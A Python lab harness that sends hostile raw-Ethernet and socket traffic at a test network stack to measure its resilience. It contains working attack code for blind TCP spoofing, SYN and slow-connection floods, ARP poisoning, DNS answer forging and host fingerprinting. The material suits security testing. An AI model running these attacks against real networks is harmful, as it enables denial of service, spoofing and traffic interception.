#!/usr/bin/env python3
"""The hostile LAN peer of bench/hostile: raw Ethernet frames on the lab's
LAN interface, and real sockets beside them, against Velmora (10.10.0.11).

    hostile_peer.py IFACE SCENARIO [ARGS...]

Run inside the lab's LAN namespace only; it sends to nothing but the lab.
Every scenario is bounded in count and time and prints its figures as
"name value" lines. Made-up peers (10.10.0.77, .78, off-subnet senders)
are spoken for by this program: it answers ARP for the on-subnet ones.
"""
import os
import random
import select
import socket
import struct
import sys
import threading
import time

VELMORA = "10.10.0.11"
ETH_P_ALL = 0x0003
PACKET_OUTGOING = 4


def csum(data):
    if len(data) % 2:
        data += b"\0"
    s = sum(struct.unpack("!%dH" % (len(data) // 2), data))
    while s > 0xFFFF:
        s = (s & 0xFFFF) + (s >> 16)
    return ~s & 0xFFFF


def ip4(a):
    return socket.inet_aton(a)


def mac(s):
    return bytes(int(x, 16) for x in s.split(":"))


class Wire:
    def __init__(self, iface):
        self.iface = iface
        self.sock = socket.socket(socket.AF_PACKET, socket.SOCK_RAW, socket.htons(ETH_P_ALL))
        self.sock.bind((iface, 0))
        self.sock.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 4 << 20)
        self.own = self.sock.getsockname()[4][:6]
        self.answer_arp = {}  # ip -> mac the program speaks for
        self.velmora_mac = None

    def send(self, frame):
        self.sock.send(frame)

    def recv(self, timeout):
        """Frames that came in (not our own), until timeout; yields bytes."""
        end = time.monotonic() + timeout
        while True:
            left = end - time.monotonic()
            if left <= 0:
                return
            r, _, _ = select.select([self.sock], [], [], left)
            if not r:
                return
            data, addr = self.sock.recvfrom(65535)
            if addr[2] == PACKET_OUTGOING:
                continue
            self.serve_arp(data)
            yield data

    def serve_arp(self, f):
        if len(f) < 42 or f[12:14] != b"\x08\x06" or f[20:22] != b"\x00\x01":
            return
        target = socket.inet_ntoa(f[38:42])
        if target in self.answer_arp:
            hw = self.answer_arp[target]
            body = b"\x00\x01\x08\x00\x06\x04\x00\x02" + hw + f[38:42] + f[22:28] + f[28:32]
            self.send(f[22:28] + hw + b"\x08\x06" + body)

    def eth(self, dst_mac, src_mac, etype, payload):
        return dst_mac + src_mac + struct.pack("!H", etype) + payload

    def resolve_velmora(self, src_ip="10.10.0.77", src_mac=None):
        src_mac = src_mac or self.own
        self.answer_arp[src_ip] = src_mac
        body = b"\x00\x01\x08\x00\x06\x04\x00\x01" + src_mac + ip4(src_ip) + b"\0" * 6 + ip4(VELMORA)
        for _ in range(20):
            self.send(self.eth(b"\xff" * 6, src_mac, 0x0806, body))
            for f in self.recv(0.3):
                if f[12:14] == b"\x08\x06" and f[20:22] == b"\x00\x02" and f[28:32] == ip4(VELMORA):
                    self.velmora_mac = f[22:28]
                    return self.velmora_mac
        raise SystemExit("Velmora does not answer ARP")

    def ip(self, src, dst, proto, payload, ident=0x1234):
        h = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(payload), ident, 0, 64, proto, 0, ip4(src), ip4(dst))
        h = h[:10] + struct.pack("!H", csum(h)) + h[12:]
        return h + payload

    def tcp(self, src, dst, sport, dport, seq, ack, flags, payload=b"", win=65535, opts=b""):
        off = (20 + len(opts)) // 4
        h = struct.pack("!HHIIBBHHH", sport, dport, seq & 0xFFFFFFFF, ack & 0xFFFFFFFF, off << 4, flags, win, 0, 0)
        seg = h + opts + payload
        pseudo = ip4(src) + ip4(dst) + struct.pack("!BBH", 0, 6, len(seg))
        seg = seg[:16] + struct.pack("!H", csum(pseudo + seg)) + seg[18:]
        return self.ip(src, dst, 6, seg)

    def to_velmora(self, ip_packet, src_mac=None):
        self.send(self.eth(self.velmora_mac, src_mac or self.own, 0x0800, ip_packet))


def tcp_of(f):
    """(src, dst, sport, dport, seq, ack, flags, payload) of an IPv4 TCP frame, else None."""
    if len(f) < 54 or f[12:14] != b"\x08\x00" or f[23] != 6:
        return None
    ihl = (f[14] & 0x0F) * 4
    total = struct.unpack("!H", f[16:18])[0]
    t = 14 + ihl
    sport, dport, seq, ack, off, flags = struct.unpack("!HHIIBB", f[t:t + 14])
    data = f[t + (off >> 4) * 4:14 + total]
    return socket.inet_ntoa(f[26:30]), socket.inet_ntoa(f[30:34]), sport, dport, seq, ack, flags, data


SYN, RST, ACK, FIN, PSH = 0x02, 0x04, 0x10, 0x01, 0x08


def get(path, timeout=10.0, connect_timeout=None, source=None):
    """A whole HTTP/1.0 request from the LAN host's own stack (from its
    address `source` if given): whether it connected, and the response
    (None when it failed)."""
    s = socket.socket()
    connected = False
    try:
        if source:
            s.bind((source, 0))
        s.settimeout(connect_timeout or timeout)
        s.connect((VELMORA, 80))
        connected = True
        s.settimeout(timeout)
        s.sendall(b"GET " + path.encode() + b" HTTP/1.0\r\n\r\n")
        data = b""
        while True:
            c = s.recv(65536)
            if not c:
                return connected, data
            data += c
    except OSError:
        return connected, None
    finally:
        s.close()


# ---------------------------------------------------------------------------
# Scenarios.


GUESS_SPAN = 400


def scen_isn(w, trials):
    """Two connections of our own give the ISN's pace; a third "from"
    8.8.8.8 is completed blind with the ACKs that pace predicts (every
    number within GUESS_SPAN of the prediction). Counted: blind handshakes
    whose request Velmora answered."""
    w.resolve_velmora()
    sniff = []

    def own_isn():
        s = socket.socket()
        s.settimeout(3)
        sport = None
        t = time.monotonic()
        try:
            s.bind(("10.10.0.2", 0))
            sport = s.getsockname()[1]
            s.connect((VELMORA, 80))
        finally:
            s.close()
        for f in w.recv(0.5):
            p = tcp_of(f)
            if p and p[0] == VELMORA and p[3] == sport and p[6] & (SYN | ACK) == SYN | ACK:
                return t, p[4]
        return t, None

    # Velmora learns the router (192.168.0.1, the LAN host) first, so that
    # its SYN-ACKs to 8.8.8.8 are on the wire to compare with.
    w.to_velmora(w.tcp("8.8.8.8", VELMORA, 19999, 80, 1, 0, SYN))
    list(w.recv(2.0))
    w.to_velmora(w.tcp("8.8.8.8", VELMORA, 19999, 80, 2, 0, RST))
    done = 0
    errors = []
    for trial in range(trials):
        t1, i1 = own_isn()
        time.sleep(1.0)
        t2, i2 = own_isn()
        if i1 is None or i2 is None:
            continue
        time.sleep(0.3)
        sport = 20000 + trial
        seq = random.getrandbits(32)
        t3 = time.monotonic()
        w.to_velmora(w.tcp("8.8.8.8", VELMORA, sport, 80, seq, 0, SYN))
        pace = (i2 - i1) % (1 << 32) / (t2 - t1)
        predicted = (i2 + int(pace * (t3 - t2))) % (1 << 32)
        actual = None
        got_data = False
        for f in w.recv(0.3):
            p = tcp_of(f)
            if p and p[1] == "8.8.8.8" and p[3] == sport and p[6] & SYN:
                actual = p[4]  # what the attacker could not see if it were off the path
        req = b"GET /style.css HTTP/1.0\r\n\r\n"
        # A wrong acknowledgement in SYN-RCVD is dropped without a word, so
        # a blind attacker may try every number around the prediction.
        for d in range(-GUESS_SPAN, GUESS_SPAN + 1):
            w.to_velmora(w.tcp("8.8.8.8", VELMORA, sport, 80, seq + 1, predicted + d + 1, ACK | PSH, req))
        for f in w.recv(1.0):
            p = tcp_of(f)
            if p and p[1] == "8.8.8.8" and p[3] == sport and p[7]:
                got_data = True
        if actual is not None:
            d = (actual - predicted) % (1 << 32)
            errors.append(min(d, (1 << 32) - d))
        # Whatever was opened goes: a reset at the sequence number we hold.
        w.to_velmora(w.tcp("8.8.8.8", VELMORA, sport, 80, seq + 1 + len(req), 0, RST))
        w.to_velmora(w.tcp("8.8.8.8", VELMORA, sport, 80, seq + 1, 0, RST))
        done += got_data
    errors.sort()
    print("isn_blind_established %d/%d" % (done, trials))
    print("isn_prediction_error_median %s" % (errors[len(errors) // 2] if errors else "n/a"))


def flood_syns(w, rate, seconds, stop, counter):
    """Spoofed SYNs from random off-subnet senders (their SYN-ACKs go to the
    router, which drops them), paced to rate a second."""
    end = time.monotonic() + seconds
    sent = 0
    start = time.monotonic()
    while time.monotonic() < end and not stop.is_set():
        src = "%d.%d.%d.%d" % (random.randint(11, 99), random.randint(0, 255), random.randint(0, 255), random.randint(1, 254))
        w.to_velmora(w.tcp(src, VELMORA, random.randint(1024, 65535), 80, random.getrandbits(32), 0, SYN))
        sent += 1
        if rate > 0:
            ahead = sent / rate - (time.monotonic() - start)
            if ahead > 0:
                time.sleep(ahead)
    counter.append(sent)


def scen_synflood(w, rate, seconds):
    """Real clients (one new connection every 100 ms, 1 s to connect) while
    spoofed SYNs arrive: the share whose handshake completed, and of those
    the share whose request was answered whole."""
    w.resolve_velmora()
    stop = threading.Event()
    sent = []
    th = threading.Thread(target=flood_syns, args=(w, rate, seconds, stop, sent))
    th.start()
    time.sleep(1.0)  # the flood has filled the table by now
    tries = connected = answered = 0
    end = time.monotonic() + seconds - 1.5
    while time.monotonic() < end:
        tries += 1
        ok, data = get("/style.css", timeout=10, connect_timeout=1.0)
        connected += ok
        answered += bool(data and data.startswith(b"HTTP/1.0 200"))
        time.sleep(0.1)
    stop.set()
    th.join()
    print("synflood_%d_sent %d" % (rate, sent[0] if sent else 0))
    print("synflood_%d_connected %d/%d" % (rate, connected, tries))
    print("synflood_%d_answered %d/%d" % (rate, answered, tries))


def scen_logflood(w, seconds):
    """Spoofed SYNs as fast as this program sends them, for the debug log's
    figure (bench/hostile measures the log)."""
    w.resolve_velmora()
    sent = []
    flood_syns(w, 0, seconds, threading.Event(), sent)
    print("logflood_sent %d" % sent[0])
    print("logflood_rate %d" % (sent[0] / seconds))


def scen_rstfin(w, n):
    """n clients that ask for a long page, close at once (their FIN arrives
    while our data is in flight) and reset (a Linux close with unread data:
    the reset's number lies just past the FIN); after each, a real client
    asks for a page. Counted: the real requests that failed."""
    failed = 0
    linger = struct.pack("ii", 1, 0)
    for i in range(n):
        s = socket.socket()
        s.settimeout(2)
        try:
            s.connect((VELMORA, 80))
            s.sendall(b"GET /files.shtml HTTP/1.0\r\n\r\n")
            s.shutdown(socket.SHUT_WR)
            time.sleep(0.002)
            s.setsockopt(socket.SOL_SOCKET, socket.SO_LINGER, linger)
        except OSError:
            pass
        finally:
            s.close()
        _, r = get("/style.css", timeout=5)
        failed += not (r and r.startswith(b"HTTP/1.0 200"))
    print("rstfin_real_failed %d/%d" % (failed, n))


def echo(w, src, src_mac, ident, seqno, bad=False):
    body = struct.pack("!BBHHH", 8, 0, 0, ident, seqno) + b"hostile-peer-echo"
    c = csum(body)
    if bad:
        c ^= 0x0101
    body = body[:2] + struct.pack("!H", c) + body[4:]
    w.to_velmora(w.ip(src, VELMORA, 1, body), src_mac)


def replies(w, src, ident, timeout):
    n = 0
    for f in w.recv(timeout):
        if len(f) >= 42 and f[12:14] == b"\x08\x00" and f[23] == 1 and socket.inet_ntoa(f[30:34]) == src \
                and f[34] == 0 and struct.unpack("!H", f[38:40])[0] == ident:
            n += 1
    return n


def scen_badicmp(w, n):
    """n echo requests with a wrong ICMP checksum, then n right ones."""
    w.resolve_velmora()
    bad = good = 0
    for i in range(n):
        echo(w, "10.10.0.77", w.own, 7, i, bad=True)
        bad += replies(w, "10.10.0.77", 7, 0.2)
    for i in range(n):
        echo(w, "10.10.0.77", w.own, 8, i)
        good += replies(w, "10.10.0.77", 8, 0.2)
    print("badicmp_answered %d/%d" % (bad, n))
    print("goodicmp_answered %d/%d" % (good, n))


def scen_arpjunk(w, n):
    """50 ARP requests from made-up senders, then two peers of ours (which
    answer ARP as Linux does) ping in turn, n pings in all. The peer finds
    Velmora's hardware address as a third host, so the two are new to it."""
    w.resolve_velmora("10.10.0.79")
    for i in range(50):
        hw = bytes([2, 0x66, 0, 0, 1, i])
        body = b"\x00\x01\x08\x00\x06\x04\x00\x01" + hw + ip4("10.10.1.%d" % (i + 1)) + b"\0" * 6 + ip4(VELMORA)
        w.send(w.eth(b"\xff" * 6, hw, 0x0806, body))
    list(w.recv(1.0))
    peers = [("10.10.0.77", bytes([2, 0xAA, 0, 0, 0, 77])), ("10.10.0.78", bytes([2, 0xAA, 0, 0, 0, 78]))]
    for ip, hw in peers:
        w.answer_arp[ip] = hw
        body = b"\x00\x01\x08\x00\x06\x04\x00\x01" + hw + ip4(ip) + b"\0" * 6 + ip4(VELMORA)
        w.send(w.eth(b"\xff" * 6, hw, 0x0806, body))
    list(w.recv(0.5))
    answered = 0
    for i in range(n):
        ip, hw = peers[i % 2]
        echo(w, ip, hw, 9, i)
        answered += replies(w, ip, 9, 0.5)
    print("arpjunk_answered %d/%d" % (answered, n))


def dns_answer(qid, name, addr):
    q = b"".join(bytes([len(p)]) + p.encode() for p in name.split(".")) + b"\0\0\x01\0\x01"
    return struct.pack("!HHHHHH", qid, 0x8180, 1, 1, 0, 0) + q + b"\xc0\x0c\0\x01\0\x01\0\0\x0e\x10\0\x04" + ip4(addr)


def scen_dnsforge(w, name, server, forged_addr):
    """Velmora is about to ask for name (bench/hostile has typed it; the
    server's own answers are blocked). From Velmora's first query we learn
    the port its resolver uses, as an attacker learns it from any earlier
    query; then, from the first sign of the query (not its content), 1024
    forged answers: every id of the form (high byte, table index 0-3) that
    the resolver's ids took. Printed: whether Velmora then went to the forged
    address (an ARP request for it)."""
    port = None
    t_end = time.monotonic() + 10
    while port is None and time.monotonic() < t_end:
        for f in w.recv(0.5):
            if len(f) >= 42 and f[12:14] == b"\x08\x00" and f[23] == 17 and socket.inet_ntoa(f[26:30]) == VELMORA \
                    and struct.unpack("!H", f[36:38])[0] == 53:
                w.velmora_mac = f[6:12]
                port = struct.unpack("!H", f[34:36])[0] if port is None else port
                break
    if port is None:
        print("dnsforge_query none")
        return
    learned = int(os.environ.get("HOSTILE_DNS_PORT") or port)
    for hi in range(256):
        for idx in range(4):
            payload = dns_answer(hi << 8 | idx, name, forged_addr)
            u = struct.pack("!HHHH", 53, learned, 8 + len(payload), 0) + payload
            w.to_velmora(w.ip(server, VELMORA, 17, u))
    poisoned = False
    for f in w.recv(3.0):
        if len(f) >= 42 and f[12:14] == b"\x08\x06" and f[38:42] == ip4(forged_addr):
            poisoned = True
        p = tcp_of(f)
        if p and p[1] == forged_addr:
            poisoned = True
    print("dnsforge_port %d" % port)
    print("dnsforge_poisoned %d" % poisoned)


def scen_zero(w, n):
    """While Velmora has no address (DHCP asking, no server answering): n
    pings and n SYNs to port 80 of the Linux host that shares the adapter
    (10.10.0.1; nothing listens there, so its own answer is a reset).
    Velmora and the host share the hardware address: Velmora's answers are
    the echo replies beyond one per ping, and every SYN-ACK."""
    vm = mac(os.environ["HOSTILE_VELMORA_MAC"])
    pings = syns = 0
    for i in range(n):
        ident = 0x5000 + i
        body = struct.pack("!BBHHH", 8, 0, 0, ident, i) + b"zero"
        body = body[:2] + struct.pack("!H", csum(body)) + body[4:]
        w.send(w.eth(vm, w.own, 0x0800, w.ip("10.10.0.2", "10.10.0.1", 1, body)))
        got = 0
        for f in w.recv(0.3):
            if f[6:12] == vm and f[12:14] == b"\x08\x00" and f[23] == 1 and f[34] == 0 and f[38:40] == body[4:6]:
                got += 1
        pings += max(0, got - 1)
        w.send(w.eth(vm, w.own, 0x0800, w.tcp("10.10.0.2", "10.10.0.1", 30000 + i, 80, random.getrandbits(32), 0, SYN)))
        answered = False
        for f in w.recv(0.3):
            p = tcp_of(f)
            answered = answered or bool(p and f[6:12] == vm and p[3] == 30000 + i and p[6] & (SYN | ACK) == SYN | ACK)
        syns += answered
    print("zero_extra_ping_replies %d/%d" % (pings, n))
    print("zero_synacks %d/%d" % (syns, n))


# The real client of the table-filling scenarios: another host than the
# attacker (the LAN side's second address), as a real client would be.
REAL_CLIENT = "192.168.0.1"


def real_client(seconds, every, timeout):
    """A real client's requests, one every `every` seconds for `seconds`:
    (answered, tries)."""
    tries = answered = 0
    end = time.monotonic() + seconds
    while time.monotonic() < end:
        tries += 1
        _, data = get("/style.css", timeout=timeout, connect_timeout=timeout, source=REAL_CLIENT)
        answered += bool(data and data.startswith(b"HTTP/1.0 200"))
        time.sleep(every)
    return answered, tries


def scen_slowfill(w, n, seconds):
    """n connections that send the start of a request and then a byte every
    3 s, each reopened as soon as it is dropped, for `seconds`; meanwhile a
    real client asks for a page every second (5 s to be answered)."""
    stop = threading.Event()
    opened = [0]

    def attacker():
        socks = {}
        last = {}
        while not stop.is_set():
            while len(socks) < n and not stop.is_set():
                s = socket.socket()
                s.setblocking(False)
                try:
                    s.connect((VELMORA, 80))
                except BlockingIOError:
                    pass
                except OSError:
                    s.close()
                    break
                socks[s.fileno()] = s
                last[s.fileno()] = 0.0
                opened[0] += 1
            now = time.monotonic()
            for fd, s in list(socks.items()):
                if now - last[fd] < 3.0:
                    continue
                try:
                    s.send(b"GET / HTTP/1.0\r\n" if last[fd] == 0.0 else b"X")
                    last[fd] = now
                except BlockingIOError:
                    pass
                except OSError:
                    s.close()
                    del socks[fd]
            r, _, _ = select.select(list(socks.values()), [], [], 0.1)
            for s in r:
                try:
                    if s.recv(4096):
                        continue
                except BlockingIOError:
                    continue
                except OSError:
                    pass
                fd = s.fileno()
                s.close()
                socks.pop(fd, None)
        for s in socks.values():
            s.close()

    th = threading.Thread(target=attacker)
    th.start()
    time.sleep(3.0)  # the table is theirs by now
    answered, tries = real_client(seconds - 3.0, 1.0, 15.0)
    stop.set()
    th.join()
    print("slowfill_opened %d" % opened[0])
    print("slowfill_real_answered %d/%d" % (answered, tries))


def scen_finwait(w, n, seconds):
    """n clients that get a page whole and never close (Velmora waits in
    FIN-WAIT-2 for their FIN); then for `seconds` a real client asks for a
    page every half second (5 s to be answered)."""
    held = []
    for _ in range(n):
        s = socket.socket()
        s.settimeout(3)
        try:
            s.connect((VELMORA, 80))
            s.sendall(b"GET /style.css HTTP/1.0\r\n\r\n")
            while s.recv(65536):
                pass
        except OSError:
            pass
        held.append(s)
    answered, tries = real_client(seconds, 0.5, 15.0)
    for s in held:
        s.close()
    print("finwait_real_answered %d/%d" % (answered, tries))


def scen_arpforge(w, n):
    """Velmora knows the LAN host (10.10.0.2) from its pings; one forged ARP
    reply then claims that address for another hardware address. Of n pings
    of the LAN host that follow (one every half second), the replies sent
    to the forged address."""
    w.resolve_velmora("10.10.0.2")
    forged = bytes([2, 0x66, 0x66, 0x66, 0x66, 0x66])
    for i in range(3):
        echo(w, "10.10.0.2", w.own, 0x11, i)
        list(w.recv(0.2))
    body = b"\x00\x01\x08\x00\x06\x04\x00\x02" + forged + ip4("10.10.0.2") + w.velmora_mac + ip4(VELMORA)
    w.send(w.eth(w.velmora_mac, forged, 0x0806, body))
    redirected = 0
    for i in range(n):
        echo(w, "10.10.0.2", w.own, 0x12, i)
        for f in w.recv(0.5):
            if len(f) >= 42 and f[0:6] == forged and f[12:14] == b"\x08\x00":
                redirected += 1
    print("arpforge_redirected %d/%d" % (redirected, n))


def scen_ttl0(w, n):
    """n echo requests arriving with TTL 0: the TTL of the replies."""
    w.resolve_velmora()
    ttls = []
    for i in range(n):
        body = struct.pack("!BBHHH", 8, 0, 0, 0x21, i) + b"ttl"
        body = body[:2] + struct.pack("!H", csum(body)) + body[4:]
        h = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(body), 0x4444, 0, 0, 1, 0, ip4("10.10.0.77"), ip4(VELMORA))
        h = h[:10] + struct.pack("!H", csum(h)) + h[12:]
        w.to_velmora(h + body)
        for f in w.recv(0.3):
            if len(f) >= 42 and f[12:14] == b"\x08\x00" and f[23] == 1 and f[34] == 0 and f[40:42] == body[6:8]:
                ttls.append(f[22])
    print("ttl0_reply_ttl %s" % (",".join(str(t) for t in sorted(set(ttls))) or "none"))


def scen_numbers(w, n):
    """What an observer reads from numbers: of the resets that answer n SYNs
    to a closed port, the IP identifications that are the previous one plus
    1; and whether the timestamps of a SYN-ACK tell Velmora's uptime
    (HOSTILE_VELMORA_START, epoch seconds when it was started)."""
    w.resolve_velmora()
    ids = []
    for i in range(n):
        w.to_velmora(w.tcp("10.10.0.77", VELMORA, 24000 + i, 9, 5000, 0, SYN))
        for f in w.recv(0.2):
            p = tcp_of(f)
            if p and p[2] == 9 and p[3] == 24000 + i and p[6] & RST:
                ids.append(struct.unpack("!H", f[18:20])[0])
    steps = sum(1 for a, b in zip(ids, ids[1:]) if b == (a + 1) & 0xFFFF)
    print("ipid_steps_of_one %d/%d" % (steps, max(0, len(ids) - 1)))
    ts_opt = b"\x01\x01\x08\x0a" + struct.pack("!II", 12345, 0)
    w.to_velmora(w.tcp("10.10.0.77", VELMORA, 23456, 80, 1000, 0, SYN, opts=ts_opt))
    tsval = None
    for f in w.recv(0.5):
        p = tcp_of(f)
        if p and p[3] == 23456 and p[6] & (SYN | ACK) == SYN | ACK:
            opts = f[54:14 + 20 + (f[46] >> 4) * 4]
            i = opts.find(b"\x08\x0a")
            if i >= 0:
                tsval = struct.unpack("!I", opts[i + 2:i + 6])[0]
    w.to_velmora(w.tcp("10.10.0.77", VELMORA, 23456, 80, 1001, 0, RST))
    up = time.time() - float(os.environ.get("HOSTILE_VELMORA_START", "0"))
    if tsval is None:
        print("ts_tells_uptime n/a")
    else:
        print("ts_tells_uptime %s" % ("yes" if abs(tsval / 1000.0 - up) < 10 else "no"))


def scen_redirect(w, port, target, seconds):
    """A web server of ours on the LAN host's port `port` answers the first
    request with a redirect to http://TARGET/ (bench/hostile has the
    browser ask for it). Printed: the source port of Velmora's first SYN to
    it, and the frames Velmora put on the wire for 127/8 within `seconds`."""
    srv = socket.socket()
    srv.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    srv.bind(("10.10.0.2", port))
    srv.listen(4)
    srv.settimeout(0.1)
    first_port = None
    loopback = 0
    end = time.monotonic() + seconds
    while time.monotonic() < end:
        try:
            c, _ = srv.accept()
            c.settimeout(2)
            try:
                c.recv(4096)
                c.sendall(b"HTTP/1.0 302 Found\r\nLocation: http://" + target.encode() + b"/\r\n\r\n")
            except OSError:
                pass
            c.close()
        except OSError:
            pass
        for f in w.recv(0.05):
            if len(f) < 34 or f[12:14] != b"\x08\x00" or socket.inet_ntoa(f[26:30]) != VELMORA:
                continue
            if f[30] == 127:
                loopback += 1
            p = tcp_of(f)
            if p and first_port is None and p[3] == port and p[6] & (SYN | ACK) == SYN:
                first_port = p[2]
    srv.close()
    print("redirect_first_port %s" % first_port)
    print("redirect_loopback_frames %d" % loopback)


def main():
    if len(sys.argv) < 3:
        raise SystemExit(__doc__)
    w = Wire(sys.argv[1])
    scen, args = sys.argv[2], sys.argv[3:]
    if scen == "isn":
        scen_isn(w, int(args[0]))
    elif scen == "synflood":
        scen_synflood(w, int(args[0]), float(args[1]))
    elif scen == "logflood":
        scen_logflood(w, float(args[0]))
    elif scen == "rstfin":
        scen_rstfin(w, int(args[0]))
    elif scen == "badicmp":
        scen_badicmp(w, int(args[0]))
    elif scen == "arpjunk":
        scen_arpjunk(w, int(args[0]))
    elif scen == "dnsforge":
        scen_dnsforge(w, args[0], args[1], args[2])
    elif scen == "zero":
        scen_zero(w, int(args[0]))
    elif scen == "slowfill":
        scen_slowfill(w, int(args[0]), float(args[1]))
    elif scen == "finwait":
        scen_finwait(w, int(args[0]), float(args[1]))
    elif scen == "arpforge":
        scen_arpforge(w, int(args[0]))
    elif scen == "ttl0":
        scen_ttl0(w, int(args[0]))
    elif scen == "numbers":
        scen_numbers(w, int(args[0]))
    elif scen == "redirect":
        scen_redirect(w, int(args[0]), args[1], float(args[2]))
    else:
        raise SystemExit("unknown scenario " + scen)


if __name__ == "__main__":
    main()
